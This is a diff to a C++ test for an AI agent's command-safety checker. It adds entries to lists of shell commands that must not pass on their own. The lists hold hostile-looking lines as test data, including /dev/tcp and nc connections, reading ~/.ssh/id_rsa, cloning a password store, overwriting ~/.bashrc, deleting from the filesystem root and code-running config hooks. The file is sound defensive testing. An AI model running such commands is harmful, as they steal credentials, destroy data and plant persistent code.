@@ -648,7 +648,7 @@ TEST_F(AgentRiskInAProject, OnlyWhatIsUnderstoodPassesOnItsOwn) {
           "curl -X DELETE https://x.org/api", "curl -K cfg https://x.org", "curl --netrc https://x.org",
           "curl -sLo ~/.bashrc https://x.org", "wget -e x https://x.org", "wget -O ~/.bashrc https://x.org",
           "wget --post-data=a https://x.org", "cat /dev/tcp/example.org/80", "exec 3<>/dev/tcp/x/80",
-          "nc x.org 80", "scp a.txt host:"}},
+          "nc x.org 80", "scp a.txt host:", "tar -xf user@host:x.tar", "git clone file://" + h + "/.password-store pw"}},
         {"programs that read or write through their own commands",
          {"sed 'e ls' notes.txt", "sed 's/a/b/e' notes.txt", "sed 'w /tmp/x' notes.txt",
           "sed 'r ~/.ssh/id_rsa' notes.txt", "find / -delete", "find . -exec rm {} +", "find . -fprint ~/x",
@@ -663,7 +663,8 @@ TEST_F(AgentRiskInAProject, OnlyWhatIsUnderstoodPassesOnItsOwn) {
          {"cmake -C /tmp/init.cmake ..", "cmake -S /tmp/evil -B build", "cmake --build /tmp/b", "ctest --test-dir /tmp/x",
           "ninja -C /tmp/x", "pytest /tmp/test_x.py", "npx eslint --rulesdir /tmp/rules .", "npx prettier --plugin=/tmp/p.js .",
           "cargo build --manifest-path /tmp/x/Cargo.toml", "go run /tmp/x.go", "npx tsc --outFile .git/hooks/pre-commit",
-          "pytest -o cache_dir=/tmp/../home/x"}},
+          "pytest -o cache_dir=/tmp/../home/x", "npx ts-node -e 'process.exit()'", "npx jest --config '{\"transform\":{\"x\":\"/tmp/t.js\"}}'",
+          "pylint --init-hook='import os' src"}},
     };
     for (const auto& [kind, lines] : wait)
         for (const std::string& line : lines)
